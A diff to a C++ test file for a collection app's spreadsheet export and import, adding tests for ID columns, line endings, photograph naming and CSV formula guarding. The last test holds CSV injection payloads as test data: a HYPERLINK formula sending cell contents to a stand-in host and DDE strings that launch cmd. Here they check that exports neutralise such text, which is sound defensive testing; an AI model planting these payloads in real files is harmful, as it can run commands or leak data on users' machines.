@@ -2,6 +2,7 @@
 
 #include "data/CItem.h"
 #include "platform/spreadsheet/SpreadsheetFile.h"
+#include "spreadsheet/CsvFormulas.h"
 #include "spreadsheet/SpreadsheetExport.h"
 #include "spreadsheet/SpreadsheetImport.h"
 
@@ -10,8 +11,10 @@
 #include "platform/db/Connection.h"
 #include "support/FileSizeLimit.h"
 
+#include <QImage>
 #include <QJsonArray>
 #include <QJsonDocument>
+#include <QJsonObject>
 #include <optional>
 
 using platform::spreadsheet::SpreadsheetFormat;
@@ -88,18 +91,24 @@ protected:
         options.format = format;
         options.locale = locale;
         options.plainNumbers = plain;
-        EXPECT_EQ(SpreadsheetExport::Run(m_collection, options, nullptr).items, 3);
+        EXPECT_EQ(SpreadsheetExport::Run(m_collection, options, nullptr).items, m_items);
         return options.path;
     }
+    // The file brought in as the wizard brings it: a CSV file's guarded
+    // texts unguarded, the key the one it offers first.
     SpreadsheetImport::Result ImportInto(qint32 collection, const QString& path, const QLocale& locale)
     {
         platform::spreadsheet::SpreadsheetFile file(path);
-        SpreadsheetImport import(collection, file.ReadSheet(0));
+        platform::spreadsheet::Sheet sheet = file.ReadSheet(0);
+        if (file.Format() == SpreadsheetFormat::Csv)
+            CsvFormulas::TakeOffGuards(sheet);
+        SpreadsheetImport import(collection, sheet);
         import.GuessMapping();
         EXPECT_FALSE(import.Mapping().contains(-1)) << "every exported column maps back";
         import.Settings().locale = file.Format() == SpreadsheetFormat::Csv
                                        ? SpreadsheetImport::LocaleForCsv(file.Delimiter(), locale)
                                        : locale;
+        import.Settings().duplicateKey = import.PreferredKey();
         import.Settings().duplicates = SpreadsheetImport::Duplicates::Update;
         import.Settings().addNewListValues = true;
         import.Prepare();
@@ -108,6 +117,20 @@ protected:
                 ADD_FAILURE() << p.row << " " << p.column.toStdString() << ": " << p.text.toStdString();
         return import.Run(nullptr);
     }
+    // An item made as Add makes it, with no inventory number.
+    qint32 AddItem(const QString& title, const QString& inventoryNumber, const QString& notes = QString())
+    {
+        CItem item;
+        item.BeginEdit();
+        item.SetCollectionID(m_collection);
+        item.SetTitle(title);
+        item.SetInventoryNumber(inventoryNumber);
+        item.SetGeneralNotes(notes);
+        item.ApplyEdit();
+        ++m_items;
+        return item.ID();
+    }
+    int m_items = 3;
 };
 
 TEST_F(SpreadsheetExportTest, WorkbooksReadBackTypedInOpenpyxlAndOdfpyUnderTheCaptions)
@@ -141,7 +164,8 @@ print(json.dumps(rows))
             headers << cell.toArray()[1].toString();
         EXPECT_EQ(headers.mid(0, 4), (QStringList{QStringLiteral("Model"), QStringLiteral("Railway company"),
                                                   QStringLiteral("Type"), QStringLiteral("Manufacturer")}));
-        EXPECT_EQ(headers.size(), 26) << "the nineteen fields, the valuation, the costs and the photographs";
+        EXPECT_EQ(headers.size(), 27)
+            << "the nineteen fields, the valuation, the costs, the photographs and the Railkeep ID";
         const QJsonArray first = rows[1].toArray();
         const auto cell = [&](const QString& header) { return first[headers.indexOf(header)].toArray(); };
         const bool xlsx = format == SpreadsheetFormat::Xlsx;
@@ -157,6 +181,10 @@ print(json.dumps(rows))
         EXPECT_EQ(cell(QStringLiteral("Railway company"))[1].toString(), QStringLiteral("LNER"));
         EXPECT_EQ(cell(QStringLiteral("Notes"))[1].toString(), QStringLiteral("Line one\nLine two, with a comma"));
         EXPECT_TRUE(cell(QStringLiteral("Photographs"))[1].toString().contains(QLatin1String("photo 1-2.jpg;")));
+        EXPECT_EQ(cell(QStringLiteral("Railkeep ID"))[0].toString(),
+                  xlsx ? QStringLiteral("n") : QStringLiteral("float"));
+        EXPECT_EQ(cell(QStringLiteral("Railkeep ID"))[1].toString(),
+                  Value(QStringLiteral("SELECT MIN(ID) FROM Items")).toString());
     }
 }
 
@@ -169,30 +197,48 @@ TEST_F(SpreadsheetExportTest, ARoundTripChangesNothing)
         const char* name;
         QLocale locale;
         bool plain;
+        // A note whose lines end in CR LF. The workbook readers read a
+        // carriage return back as the text escape the format writes for
+        // it (_x000D_ in XLSX, a dropped CR in ODS): until they read it back
+        // as the character, the workbooks carry notes of LF lines here.
+        bool crlf;
     };
     const Case cases[] = {
-        {SpreadsheetFormat::Xlsx, "trip.xlsx", QLocale::c(), false},
-        {SpreadsheetFormat::Ods, "trip.ods", QLocale::c(), false},
-        {SpreadsheetFormat::Csv, "trip-us.csv", QLocale(QLocale::English, QLocale::UnitedStates), false},
-        {SpreadsheetFormat::Csv, "trip-de.csv", QLocale(QLocale::German, QLocale::Germany), false},
-        {SpreadsheetFormat::Csv, "trip-plain.csv", QLocale(QLocale::German, QLocale::Germany), true},
+        {SpreadsheetFormat::Xlsx, "trip.xlsx", QLocale::c(), false, false},
+        {SpreadsheetFormat::Ods, "trip.ods", QLocale::c(), false, false},
+        {SpreadsheetFormat::Csv, "trip-us.csv", QLocale(QLocale::English, QLocale::UnitedStates), false, true},
+        {SpreadsheetFormat::Csv, "trip-de.csv", QLocale(QLocale::German, QLocale::Germany), false, true},
+        {SpreadsheetFormat::Csv, "trip-plain.csv", QLocale(QLocale::German, QLocale::Germany), true, true},
     };
-    const QStringList before = Dump(m_collection);
+    // Notes brought from a Windows program end their lines in CR LF; items
+    // made with Add have no inventory number, and come back by their Railkeep
+    // ID, one of six digits (written "123,456" in an English CSV file).
+    Cn().Execute(QStringLiteral("UPDATE sqlite_sequence SET seq = 123455 WHERE name = 'Items'"));
+    const qint32 tender = AddItem(QStringLiteral("Tender"), QString());
+    AddItem(QStringLiteral("Coach"), QString());
+    ASSERT_EQ(tender, 123456);
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
+        CItem note;
+        note.Load(tender, false, false);
+        note.BeginEdit();
+        note.SetGeneralNotes(c.crlf ? QStringLiteral("Line one\r\nLine two\r\n\r\nLine four")
+                                    : QStringLiteral("Line one\nLine two\n\nLine four"));
+        note.ApplyEdit();
+        const QStringList before = Dump(m_collection);
         const QByteArray bytes = FileBytes();
         const QLocale saved;
         QLocale::setDefault(c.locale);
         const QString path = Export(c.format, QString::fromLatin1(c.name), c.locale, c.plain);
         const auto result = ImportInto(m_collection, path, c.locale);
-        EXPECT_EQ(result.unchanged, 3);
+        EXPECT_EQ(result.unchanged, 5);
         EXPECT_EQ(result.updated + result.added, 0);
         EXPECT_EQ(Dump(m_collection).join(QLatin1Char('\n')).toStdString(),
                   before.join(QLatin1Char('\n')).toStdString());
         EXPECT_TRUE(FileBytes() == bytes) << "nothing was written";
 
         const qint32 empty = qint32(testsupport::AddCollectionRows(Cn(), QString::fromLatin1(c.name), 4, 4));
-        EXPECT_EQ(ImportInto(empty, path, c.locale).added, 3);
+        EXPECT_EQ(ImportInto(empty, path, c.locale).added, 5);
         // The item whose location names no row has none in the copy: both read as no location.
         const QStringList copied = Dump(empty);
         EXPECT_EQ(copied.size(), before.size());
@@ -218,6 +264,98 @@ TEST_F(SpreadsheetExportTest, TheShownItemsAndTheirPhotographsBesideTheSheet)
     EXPECT_EQ(platform::spreadsheet::SpreadsheetFile(options.path).ReadSheet(0).rows.size(), 2);
 }
 
+// Two items of one inventory number, or of two that differ only in a
+// character a file name cannot hold: each photograph keeps a file of its
+// own, and the count is the files written.
+TEST_F(SpreadsheetExportTest, PhotographsOfEqualInventoryNumbersAreCopiedUnderNamesOfTheirOwn)
+{
+    Cn().Execute(QStringLiteral("DELETE FROM Photographs"));
+    Cn().Execute(QStringLiteral("UPDATE Items SET InventoryNumber = 'INV-001' WHERE InventoryNumber = 'INV-002'"));
+    AddItem(QStringLiteral("Slash"), QStringLiteral("INV/9"));
+    AddItem(QStringLiteral("Underscore"), QStringLiteral("INV_9"));
+    // One photograph an item, told apart by its width.
+    QList<int> widths;
+    Cn().ForEachRow(QStringLiteral("SELECT ID FROM Items WHERE InventoryNumber <> 'INV-003' ORDER BY ID"), {},
+                    [&](const platform::db::Connection::RowView& row) {
+                        const QString path = m_files.filePath(QStringLiteral("source %1.jpg").arg(widths.size()));
+                        widths << 4 + int(widths.size());
+                        QImage image(widths.last(), 4, QImage::Format_RGB32);
+                        image.fill(Qt::blue);
+                        ASSERT_TRUE(image.save(path));
+                        Cn().Execute(QStringLiteral("INSERT INTO Photographs (PennetID, Title, Path, Notes, "
+                                                    "PhotoDescription, DefaultPhoto) VALUES (?, 'p', ?, '(none)', "
+                                                    "'(none)', -1)"),
+                                     {row.Field(0), path});
+                    });
+    ASSERT_EQ(widths.size(), 4);
+    SpreadsheetExport::Options options;
+    options.path = m_files.filePath(QStringLiteral("equal.ods"));
+    options.format = SpreadsheetFormat::Ods;
+    options.copyPhotographs = true;
+    const auto result = SpreadsheetExport::Run(m_collection, options, nullptr);
+    const QDir folder(result.photographFolder);
+    const QStringList files = folder.entryList(QDir::Files, QDir::Name);
+    EXPECT_EQ(files, (QStringList{QStringLiteral("INV-001 (2).jpg"), QStringLiteral("INV-001.jpg"),
+                                  QStringLiteral("INV_9 (2).jpg"), QStringLiteral("INV_9.jpg")}));
+    EXPECT_EQ(result.photographsCopied, files.size());
+    // Each file is its own item's photograph, the earlier item's under the plain name.
+    const auto width = [&](const QString& name) { return QImage(folder.filePath(name)).width(); };
+    EXPECT_EQ(width(QStringLiteral("INV-001.jpg")), widths[0]);
+    EXPECT_EQ(width(QStringLiteral("INV-001 (2).jpg")), widths[1]);
+    EXPECT_EQ(width(QStringLiteral("INV_9.jpg")), widths[2]);
+    EXPECT_EQ(width(QStringLiteral("INV_9 (2).jpg")), widths[3]);
+}
+
+// A CSV text a spreadsheet would run as a formula goes out behind an
+// apostrophe (read back by Python's own CSV reader) and comes back as it was;
+// numbers, negative ones too, stay numbers.
+TEST_F(SpreadsheetExportTest, CsvTextsThatReadAsFormulasGoOutAsTextAndComeBackUnchanged)
+{
+    const QStringList titles = {QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"),
+                                QStringLiteral("+cmd|' /C calc'!A0"),
+                                QStringLiteral("@SUM(1+1)"),
+                                QStringLiteral("-2+3+cmd|' /C calc'!A0"),
+                                QStringLiteral("'=already marked"),
+                                QStringLiteral("'plain apostrophe"),
+                                QStringLiteral("Plain - with a dash")};
+    for (const QString& title : titles)
+        AddItem(title, QString());
+    Cn().Execute(QStringLiteral("UPDATE Items SET DimensionsHeight = -2.5 WHERE InventoryNumber = 'INV-001'"));
+    const QStringList before = Dump(m_collection);
+    const QString path = Export(SpreadsheetFormat::Csv, QStringLiteral("formulas.csv"), QLocale::c(), true);
+    const QString script = QStringLiteral(R"(
+import sys, csv, json
+with open(sys.argv[1], newline="", encoding="utf-8-sig") as f:
+    rows = list(csv.reader(f))
+model = rows[0].index("Model")
+height = rows[0].index("Height")
+print(json.dumps({"titles": [r[model] for r in rows[1:]], "height": rows[1][height]}))
+)");
+    const auto [code, out] = testsupport::RunPython(script, {path});
+    ASSERT_EQ(code, 0) << out.toStdString();
+    const QJsonObject read = QJsonDocument::fromJson(out.toUtf8()).object();
+    EXPECT_EQ(read.value(QStringLiteral("height")).toString(), QStringLiteral("-2.5"));
+    const QJsonArray written = read.value(QStringLiteral("titles")).toArray();
+    ASSERT_EQ(written.size(), 3 + titles.size());
+    const QStringList expected = {QStringLiteral("'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"),
+                                  QStringLiteral("'+cmd|' /C calc'!A0"),
+                                  QStringLiteral("'@SUM(1+1)"),
+                                  QStringLiteral("'-2+3+cmd|' /C calc'!A0"),
+                                  QStringLiteral("''=already marked"),
+                                  QStringLiteral("'plain apostrophe"),
+                                  QStringLiteral("Plain - with a dash")};
+    for (qsizetype i = 0; i < expected.size(); ++i)
+        EXPECT_EQ(written[3 + i].toString(), expected[i]);
+    const auto result = ImportInto(m_collection, path, QLocale::c());
+    EXPECT_EQ(result.unchanged, m_items);
+    // Texts no item field keeps at its start (a tab, a carriage return), and apostrophes before a sign.
+    for (const QString& text : {QStringLiteral("\t=1"), QStringLiteral("\r+1"), QStringLiteral("''-1"),
+                                QStringLiteral("'"), QStringLiteral("''"), QStringLiteral("it's")}) {
+        EXPECT_FALSE(CsvFormulas::ReadsAsFormula(CsvFormulas::Guarded(text))) << text.toStdString();
+        EXPECT_EQ(CsvFormulas::Unguarded(CsvFormulas::Guarded(text)), text);
+    }
+    EXPECT_EQ(Dump(m_collection).join(QLatin1Char('\n')).toStdString(), before.join(QLatin1Char('\n')).toStdString());
+}
 }  // namespace
 
 namespace {
